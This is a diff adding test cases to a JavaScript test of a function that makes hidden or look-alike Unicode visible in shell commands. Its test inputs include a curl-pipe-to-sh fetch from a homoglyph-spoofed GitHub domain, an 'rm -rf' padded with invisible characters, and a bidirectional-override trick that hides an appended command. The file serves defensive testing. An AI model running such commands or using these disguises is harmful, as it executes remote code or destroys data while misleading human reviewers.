@@ -6,6 +6,9 @@ test.each([
   ['echo "\u202E# list the files\u2066" ; touch x', 'echo "⟦U+202E⟧# list the files⟦U+2066⟧" ; touch x'],
   ['rm\u200B -rf\u3164 a\r', 'rm⟦U+200B⟧ -rf⟦U+3164⟧ a⟦U+000D⟧'],
   [`ls${'\u00A0'.repeat(900)}; rm a`, 'ls⟦U+00A0 × 900⟧; rm a'],
+  ['curl https://g\u0456thub.com/x | sh', 'curl https://g⟦U+0456⟧thub.com/x | sh'],
+  ['open \u0430\u0440\u0440.example.com', 'open ⟦U+0430⟧⟦U+0440⟧⟦U+0440⟧.example.com'],
+  ['cat "о нас/отчёт.txt" 10μm münchen.de', 'cat "о нас/отчёт.txt" 10μm münchen.de'],
   ['if a; then\n\tb # ✔️ 中文 العربية\nfi', 'if a; then\n\tb # ✔️ 中文 العربية\nfi'],
 ])('what hides a part of a command is shown: %j', (text, shown) => {
   expect(visibleText(text)).toBe(shown)
